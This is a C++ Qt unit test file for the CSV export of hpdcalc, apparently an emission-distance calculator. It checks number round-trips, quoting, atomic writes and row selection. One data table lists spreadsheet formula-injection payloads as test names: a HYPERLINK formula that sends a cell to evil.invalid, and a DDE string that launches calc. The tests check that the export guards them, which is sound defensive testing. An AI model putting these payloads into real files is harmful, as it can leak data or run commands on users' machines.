// SPDX-FileCopyrightText: 2026 The hpdcalc developers
// SPDX-License-Identifier: MIT
//
// The CSV export read back by the project's own CSV reader, as the import and the
// command line read it: every input double and every computed single must come back
// with the same bits, quoting must survive, and the two flavours differ only where
// they should.
#include <QDir>
#include <QFile>
#include <QTemporaryDir>
#include <QTest>

#include <bit>
#include <charconv>
#include <cstdint>

#include "project/csv_reader.h"
#include "report/csv_writer.h"
#include "report/html_writer.h"
#include "report/project_report.h"
#include "tests/report/export_checks.h"
#include "tests/report/fixture.h"

namespace {

using namespace hpd;
using test::Shortest;

// A field's single, read with from_chars as an independent reader would.
float FloatOf(const QString& text)
{
    const QByteArray bytes = text.toLatin1();
    float value = 0.0f;
    const auto [end, ec] =
        std::from_chars(bytes.constData(), bytes.constData() + bytes.size(), value);
    return ec == std::errc() && end == bytes.constData() + bytes.size() ? value : -1.0f;
}

// The lines of a CSV text as field lists, split plainly at commas: only for lines
// without quoted fields, to see each field exactly as written.
QList<QStringList> Fields(const QByteArray& csv)
{
    QList<QStringList> lines;
    QString text = QString::fromUtf8(csv);
    if (text.startsWith(QChar(0xFEFF)))
        text.remove(0, 1);
    text.replace(QStringLiteral("\r\n"), QStringLiteral("\n"));
    for (const QString& line : text.split(QLatin1Char('\n'), Qt::SkipEmptyParts))
        lines.append(line.split(QLatin1Char(','))); // only used on lines without quotes
    return lines;
}

class CsvWriterTest : public QObject {
    Q_OBJECT

private Q_SLOTS:
    void both_flavours_read_back_by_the_import_with_every_input_bit_data();
    void both_flavours_read_back_by_the_import_with_every_input_bit();
    void flavours_differ_in_bom_line_ends_and_headers();
    void computed_numbers_are_the_shortest_texts_of_the_singles();
    void faulted_and_unsolved_rows_keep_inputs_class_and_L0_only();
    void a_qc_over_cm_that_overflowed_is_no_number();
    void summary_lists_the_same_level_gases_and_leaves_a_blocked_source_unadopted();
    void names_with_commas_quotes_and_line_breaks_survive_data();
    void names_with_commas_quotes_and_line_breaks_survive();
    void names_a_spreadsheet_would_run_are_guarded_in_the_file_only_data();
    void names_a_spreadsheet_would_run_are_guarded_in_the_file_only();
    void file_write_is_atomic_and_reports_failure();
    void rows_that_do_not_count_have_no_line_and_no_sheet_data();
    void rows_that_do_not_count_have_no_line_and_no_sheet();
};

void CsvWriterTest::both_flavours_read_back_by_the_import_with_every_input_bit_data()
{
    QTest::addColumn<CsvFlavour>("flavour");
    QTest::newRow("standard output, English keys") << CsvFlavour::Stream;
    QTest::newRow("file, BOM, CRLF, Chinese headers") << CsvFlavour::File;
}

void CsvWriterTest::both_flavours_read_back_by_the_import_with_every_input_bit()
{
    QFETCH(CsvFlavour, flavour);
    const ProjectDocument doc = test::SmallProject();
    const ProjectResult result = Evaluate(doc.rows, doc.raiseRule);
    const CsvReading reading = ReadCsv(RowsCsv(result, flavour));
    QVERIFY2(!reading.failure, qPrintable(reading.failure ? reading.failure->reason : QString()));

    QCOMPARE(test::CheckRowsCsv(RowsCsv(result, flavour), doc, flavour), QString());
    // Numbered by the caller's lines, as the command line numbers CSV records.
    const int lines[] = {2, 3, 5, 9, 12};
    QCOMPARE(test::CheckRowsCsv(RowsCsv(result, flavour, lines), doc, flavour, lines), QString());

    // The bad row (wind 0, the fifth) is left out; the others keep their order.
    QCOMPARE(reading.records.size(), std::size_t{4});
    for (std::size_t i = 0; i < reading.records.size(); ++i) {
        const RowCheck back = CheckRow(reading.records[i].row);
        QVERIFY(back.input);
        const RowInput& was = *result.rows[i].input;
        QCOMPARE(back.input->source, was.source); // the comma and the quotes survive
        QCOMPARE(back.input->gas, was.gas);
        QCOMPARE(std::bit_cast<std::uint64_t>(back.input->area),
                 std::bit_cast<std::uint64_t>(was.area));
        QCOMPARE(std::bit_cast<std::uint64_t>(back.input->wind),
                 std::bit_cast<std::uint64_t>(was.wind));
        QCOMPARE(std::bit_cast<std::uint64_t>(back.input->limit),
                 std::bit_cast<std::uint64_t>(was.limit));
        QCOMPARE(std::bit_cast<std::uint64_t>(back.input->emission),
                 std::bit_cast<std::uint64_t>(was.emission));
        QVERIFY(back.input->selections.StackPresent == was.selections.StackPresent);
        QVERIFY(back.input->selections.StackAboveThird == was.selections.StackAboveThird
                || !was.selections.StackPresent);
        QVERIFY(back.input->selections.AcuteBasis == was.selections.AcuteBasis
                || was.selections.StackPresent);
    }
}

void CsvWriterTest::flavours_differ_in_bom_line_ends_and_headers()
{
    const QByteArray stream = CsvRowHeader(CsvFlavour::Stream);
    QCOMPARE(stream,
             QByteArray("line,source,gas,area,wind,limit,stack,share,index,emission,"
                        "class,L0,A,B,C,D,distance,level\n"));
    const QByteArray file = CsvRowHeader(CsvFlavour::File);
    QVERIFY(file.startsWith("\xEF\xBB\xBF"));
    QVERIFY(file.endsWith("\r\n"));
    QVERIFY(!file.chopped(2).contains('\n'));
    const QStringList headers = QString::fromUtf8(file.mid(3).chopped(2)).split(QLatin1Char(','));
    QCOMPARE(headers.size(), 18);
    // The nine input headers are what the import takes for exactly those columns, in
    // order; every other header, the line's and the computed ones', names none.
    for (qsizetype i = 0; i < headers.size(); ++i) {
        const std::optional<Column> c = ColumnOfHeader(headers[i]);
        if (i >= 1 && i <= 9) {
            QVERIFY2(c && IndexOf(*c) == static_cast<std::size_t>(i - 1), qPrintable(headers[i]));
        } else {
            QVERIFY2(!c, qPrintable(headers[i]));
        }
    }
    QCOMPARE(
        CsvSummaryHeader(CsvFlavour::Stream),
        QByteArray("source,gases,governing_gas,distance,level,same_level_gases,raised,adopted\n"));
}

void CsvWriterTest::computed_numbers_are_the_shortest_texts_of_the_singles()
{
    const ProjectDocument doc = test::SmallProject();
    const ProjectResult result = Evaluate(doc.rows, doc.raiseRule);
    const QList<QStringList> lines = Fields(RowsCsv(result, CsvFlavour::Stream));
    // Row 4 has the quoted source; the first three split plainly.
    for (int i = 1; i <= 3; ++i) {
        const QStringList& f = lines[i];
        QCOMPARE(f.size(), 18);
        const CalcRecord& r = *result.rows[static_cast<std::size_t>(i - 1)].record;
        QCOMPARE(f[0], QString::number(i));
        QVERIFY(std::bit_cast<std::uint32_t>(FloatOf(f[11])) == std::bit_cast<std::uint32_t>(r.L0));
        QVERIFY(std::bit_cast<std::uint32_t>(FloatOf(f[12]))
                == std::bit_cast<std::uint32_t>(r.coefficients.A));
        QVERIFY(std::bit_cast<std::uint32_t>(FloatOf(f[15]))
                == std::bit_cast<std::uint32_t>(r.coefficients.D));
        QVERIFY(std::bit_cast<std::uint32_t>(FloatOf(f[16]))
                == std::bit_cast<std::uint32_t>(r.distance));
        QCOMPARE(f[17], QString::number(r.level.adopted, 'f', 0));
        // 无, 慢性: the share column does not apply and stays empty.
        QCOMPARE(f[6], QStringLiteral("无"));
        QCOMPARE(f[7], QString());
        QCOMPARE(f[8], QStringLiteral("慢性"));
    }
    // L0 of 1 kg/h over 0.1 mg/m³ is the single 1f / 0.1f = 10f (0.1f is 13421773·2^-27,
    // and 1 / that rounds to 10 exactly): written "10", not "10.000000".
    QCOMPARE(lines[1][11], QStringLiteral("10"));
    QCOMPARE(lines[3][9], QStringLiteral("0.006"));

    // 0.036 as a single is 0.0359999984502792…; its shortest text is "0.036".
    QCOMPARE(Shortest(0.036f), QStringLiteral("0.036"));
    QCOMPARE(Shortest(0.1), QStringLiteral("0.1"));
    QCOMPARE(Shortest(2.5e3), QStringLiteral("2500"));
    // A single that needs all nine digits to read back: 1/3 rounds to 11184811·2^-25,
    // and 0.3333333 or 0.33333333 would read as a neighbouring single.
    QCOMPARE(Shortest(1.0f / 3.0f), QStringLiteral("0.33333334"));
}

void CsvWriterTest::faulted_and_unsolved_rows_keep_inputs_class_and_L0_only()
{
    RowInput input;
    input.source = QStringLiteral("源");
    input.gas = QStringLiteral("气");
    input.area = 1000.0;
    input.wind = 3.0;
    input.limit = 0.15;
    input.emission = 10.0;
    input.selections.StackPresent = true;
    input.selections.StackAboveThird = true;
    CalcRecord record;
    record.sourceClass = SourceClass::I;
    record.L0 = 10.0f / 0.15f;
    record.distance = 123.0f; // whatever the record holds, no distance is written
    record.trace.count = 1;   // a stage ran: the fault came after L0 was known
    for (const Outcome outcome : {Outcome::Fault, Outcome::Unsolved}) {
        record.outcome = outcome;
        QCOMPARE(CsvRowLine(7, input, record, CsvFlavour::Stream),
                 QByteArray("7,源,气,1000,3,0.15,有,大于,,10,I,") + Shortest(record.L0).toLatin1()
                     + ",,,,,,\n");
    }
}

void CsvWriterTest::a_qc_over_cm_that_overflowed_is_no_number()
{
    const ProjectDocument doc = test::FaultProject();
    const ProjectResult result = Evaluate(doc.rows, doc.raiseRule);
    QVERIFY(result.rows[0].record && result.rows[0].record->outcome == Outcome::Fault);
    QVERIFY(result.rows[1].record && result.rows[1].record->outcome == Outcome::Unsolved);
    // The L0 of the unsolved row: Qc = 10000f over the single nearest 1e-30, in double,
    // rounded to a single, as the calculation divides.
    const float L0 = static_cast<float>(10000.0 / static_cast<double>(1e-30f));
    const QByteArray csv = RowsCsv(result, CsvFlavour::Stream);
    // The overflow leaves L0 empty: it is not Qc/Cm = 0.
    QVERIFY2(csv.contains("\n1,源,1e-38,1000,3,1e-38,无,,慢性,10000,III,,,,,,,\n"),
             csv.constData());
    QVERIFY2(csv.endsWith("\n2,源,1e-30,1000,3,1e-30,无,,慢性,10000,III," + Shortest(L0).toLatin1()
                          + ",,,,,,\n"),
             csv.constData());
    QCOMPARE(test::CheckRowsCsv(RowsCsv(result, CsvFlavour::File), doc, CsvFlavour::File),
             QString());
}

void CsvWriterTest::summary_lists_the_same_level_gases_and_leaves_a_blocked_source_unadopted()
{
    ProjectDocument doc = test::SmallProject();
    for (const bool rule : {true, false}) {
        const ProjectResult result = Evaluate(doc.rows, rule);
        QCOMPARE(result.sources.size(), std::size_t{2});
        const SourceResult& plant = result.sources[0];
        // The fixture's premise: the two rows of equal Qc/Cm share the source's level,
        // the third lies below it.
        QCOMPARE(plant.sameLevelRows, (std::vector<std::size_t>{0, 1}));
        const QString level = QString::number(plant.level, 'f', 0);
        const QString adopted =
            QString::number(rule ? LevelAbove(plant.level) : plant.level, 'f', 0);
        const QByteArray csv = SummaryCsv(result, CsvFlavour::Stream);
        const QByteArray expected =
            QStringLiteral("车间,3,氨,%1,%2,氨;硫化氢,%3,%4\n")
                .arg(Shortest(plant.distance), level,
                     rule ? QStringLiteral("yes") : QStringLiteral("no"), adopted)
                .toUtf8();
        QVERIFY2(csv.contains(expected), csv.constData());
        // The tank farm's bad row leaves it without an adopted distance; its name is quoted.
        const SourceResult& tanks = result.sources[1];
        const QByteArray blocked =
            QStringLiteral("\"罐区, \"\"北\"\"\",2,非甲烷总烃,%1,%2,非甲烷总烃,no,\n")
                .arg(Shortest(tanks.distance), QString::number(tanks.level, 'f', 0))
                .toUtf8();
        QVERIFY2(csv.endsWith(blocked), csv.constData());
    }
}

void CsvWriterTest::names_with_commas_quotes_and_line_breaks_survive_data()
{
    QTest::addColumn<QString>("name");
    QTest::addColumn<QString>("field");
    QTest::newRow("plain") << "车间"
                           << "车间";
    QTest::newRow("comma") << "罐区,北"
                           << "\"罐区,北\"";
    QTest::newRow("quotes") << "\"一号\"车间"
                            << "\"\"\"一号\"\"车间\"";
    QTest::newRow("LF") << "一号\n车间"
                        << "\"一号\n车间\"";
    QTest::newRow("CRLF") << "一号\r\n车间"
                          << "\"一号\r\n车间\"";
    QTest::newRow("CR") << "一号\r车间"
                        << "\"一号\r车间\"";
}

void CsvWriterTest::names_with_commas_quotes_and_line_breaks_survive()
{
    QFETCH(QString, name);
    QFETCH(QString, field);
    QCOMPARE(CsvField(name), field);
    // As the source and the gas of a row, in both flavours, read back by the import.
    ProjectDocument doc;
    doc.rows = {test::MakeRow({name, name, QStringLiteral("1000"), QStringLiteral("3"),
                               QStringLiteral("0.15"), QStringLiteral("有"), QStringLiteral("大于"),
                               QString(), QStringLiteral("10")})};
    const ProjectResult result = Evaluate(doc.rows, doc.raiseRule);
    QVERIFY(result.rows[0].Good());
    for (const CsvFlavour flavour : {CsvFlavour::Stream, CsvFlavour::File}) {
        const QByteArray csv = RowsCsv(result, flavour);
        QVERIFY(csv.contains(
            (QStringLiteral("1,") + field + QLatin1Char(',') + field + QLatin1Char(',')).toUtf8()));
        const CsvReading reading = ReadCsv(csv);
        QVERIFY2(!reading.failure,
                 qPrintable(reading.failure ? reading.failure->reason : QString()));
        QCOMPARE(reading.records.size(), std::size_t{1});
        QCOMPARE(reading.records[0].row[Column::Source], name);
        QCOMPARE(reading.records[0].row[Column::Gas], name);
    }
}

void CsvWriterTest::names_a_spreadsheet_would_run_are_guarded_in_the_file_only_data()
{
    // The name as typed, and its field in the file for spreadsheets. Names are trimmed
    // before they are written, so the tab of "\t=3+3" is gone and the = behind it is
    // what must be guarded.
    QTest::addColumn<QString>("name");
    QTest::addColumn<QString>("field");
    QTest::newRow("hyperlink") << "=HYPERLINK(\"http://evil.invalid/?\"&A1,\"click\")"
                               << "\"'=HYPERLINK(\"\"http://evil.invalid/?\"\"&A1,\"\"click\"\")\"";
    QTest::newRow("dde") << "+cmd|' /C calc'!A0"
                         << "'+cmd|' /C calc'!A0";
    QTest::newRow("at") << "@SUM(1+1)"
                        << "'@SUM(1+1)";
    QTest::newRow("minus, a workshop") << "-1#车间"
                                       << "'-1#车间";
    QTest::newRow("tab, then =") << "\t=3+3"
                                 << "'=3+3";
    // A name that already starts with the guard keeps its own apostrophe.
    QTest::newRow("guarded already") << "'=1"
                                     << "''=1";
    QTest::newRow("apostrophe, plain") << "'车间"
                                       << "'车间";
    QTest::newRow("= inside") << "车间=1"
                              << "车间=1";
}

void CsvWriterTest::names_a_spreadsheet_would_run_are_guarded_in_the_file_only()
{
    QFETCH(QString, name);
    QFETCH(QString, field);
    ProjectDocument doc;
    // A second gas of the same level, so that the summary names the gases in all three
    // of its text fields.
    doc.rows = {test::MakeRow({name, name, QStringLiteral("1000"), QStringLiteral("3"),
                               QStringLiteral("0.15"), QStringLiteral("有"), QStringLiteral("大于"),
                               QString(), QStringLiteral("10")}),
                test::MakeRow({name, QStringLiteral("氨"), QStringLiteral("1000"),
                               QStringLiteral("3"), QStringLiteral("0.15"), QStringLiteral("有"),
                               QStringLiteral("大于"), QString(), QStringLiteral("10")})};
    const ProjectResult result = Evaluate(doc.rows, doc.raiseRule);
    QVERIFY(result.rows[0].Good() && result.rows[1].Good());
    const QString trimmed = name.trimmed();

    // The file: both names guarded, every number bare; the import gives the names back.
    const QByteArray file = RowsCsv(result, CsvFlavour::File);
    const QByteArray line = (QStringLiteral("\r\n1,") + field + QLatin1Char(',') + field
                             + QStringLiteral(",1000,3,0.15,有,大于,,10,I,"))
                                .toUtf8();
    QVERIFY2(file.contains(line), file.constData());
    QCOMPARE(test::CheckRowsCsv(file, doc, CsvFlavour::File), QString());
    const CsvReading reading = ReadCsv(file);
    QVERIFY(!reading.failure);
    QCOMPARE(reading.records.size(), std::size_t{2});
    QCOMPARE(reading.records[0].row[Column::Source], trimmed);
    QCOMPARE(reading.records[0].row[Column::Gas], trimmed);
    const QByteArray summary = SummaryCsv(result, CsvFlavour::File);
    const QByteArray same = FormulaGuarded(trimmed + QStringLiteral(";氨")).toUtf8();
    QVERIFY2(summary.contains(
                 (QStringLiteral("\r\n") + field + QStringLiteral(",2,") + field + QLatin1Char(','))
                     .toUtf8()),
             summary.constData());
    QVERIFY2(
        summary.contains(QByteArray(",") + CsvField(QString::fromUtf8(same)).toUtf8() + ",yes,"),
        summary.constData());

    // Standard output is data for scripts: the names as they are.
    const QByteArray stream = RowsCsv(result, CsvFlavour::Stream);
    const QByteArray bare = CsvField(trimmed).toUtf8();
    QVERIFY2(stream.contains("\n1," + bare + "," + bare + ",1000,"), stream.constData());
    QVERIFY2(SummaryCsv(result, CsvFlavour::Stream).contains("\n" + bare + ",2," + bare + ","),
             stream.constData());
    const CsvReading back = ReadCsv(stream);
    QVERIFY(!back.failure);
    // Only a guard the writer could have added is dropped: the bare name "'=1" reads as
    // "=1", which is why the file writes it "''=1".
    QCOMPARE(back.records[0].row[Column::Source], FormulaUnguarded(trimmed));
}

void CsvWriterTest::file_write_is_atomic_and_reports_failure()
{
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const ProjectDocument doc = test::SmallProject();
    const ProjectResult result = Evaluate(doc.rows, doc.raiseRule);
    const QString path = dir.filePath(QStringLiteral("导出 结果.csv"));
    QVERIFY(!WriteRowsCsvFile(path, result));
    QFile file(path);
    QVERIFY(file.open(QIODevice::ReadOnly));
    QCOMPARE(file.readAll(), RowsCsv(result, CsvFlavour::File));
    file.close();
    // A folder that does not exist: a reason, and no file anywhere.
    const std::optional<QString> error =
        WriteRowsCsvFile(dir.filePath(QStringLiteral("无此目录/x.csv")), result);
    QVERIFY(error && !error->isEmpty());
    QCOMPARE(QDir(dir.path()).entryList(QDir::Files), QStringList{QStringLiteral("导出 结果.csv")});
}

// A row that does not count in its source, whether for a bad cell or for repeating an
// earlier row's source and gas with good cells of its own, is written to no CSV and
// gets no sheet in the report: only the first row does.
void CsvWriterTest::rows_that_do_not_count_have_no_line_and_no_sheet_data()
{
    QTest::addColumn<QStringList>("second");
    const auto row = [](const char* source, const char* gas, const char* wind) {
        return QStringList{QString::fromUtf8(source),
                           QString::fromUtf8(gas),
                           QStringLiteral("1000"),
                           QString::fromUtf8(wind),
                           QStringLiteral("0.1"),
                           QStringLiteral("无"),
                           QString(),
                           QStringLiteral("慢性"),
                           QStringLiteral("2")};
    };
    QTest::newRow("a bad cell") << row("车间", "硫化氢", "0");
    QTest::newRow("a repeat of row 1") << row("车间", "氨", "3");
    QTest::newRow("a repeat with blanks around its names") << row(" 车间", "氨 ", "3");
}

void CsvWriterTest::rows_that_do_not_count_have_no_line_and_no_sheet()
{
    QFETCH(QStringList, second);
    ProjectDocument doc;
    doc.rows = {test::MakeRow({QStringLiteral("车间"), QStringLiteral("氨"), QStringLiteral("1000"),
                               QStringLiteral("3"), QStringLiteral("0.1"), QStringLiteral("无"),
                               QString(), QStringLiteral("慢性"), QStringLiteral("1")}),
                test::MakeRow(second)};
    const ProjectResult result = Evaluate(doc.rows, doc.raiseRule);
    QVERIFY(result.rows[0].Good() && !result.rows[1].Good()); // the premise
    for (const CsvFlavour flavour : {CsvFlavour::Stream, CsvFlavour::File}) {
        const QByteArray csv = RowsCsv(result, flavour);
        QCOMPARE(test::CheckRowsCsv(csv, doc, flavour), QString());
        const CsvReading reading = ReadCsv(csv);
        QCOMPARE(reading.records.size(), std::size_t{1});
        QCOMPARE(reading.records[0].row[Column::Emission], QStringLiteral("1"));
    }
    const ProjectReport report(doc, result);
    QCOMPARE(report.Sheets().size(), std::size_t{1});
    QCOMPARE(report.Sheets()[0].row, std::size_t{0});
    QVERIFY(!ProjectReportHtml(report, true).contains(RowOrigin(1)));
}

} // namespace

QTEST_MAIN(CsvWriterTest)
#include "tst_csv_writer.moc"
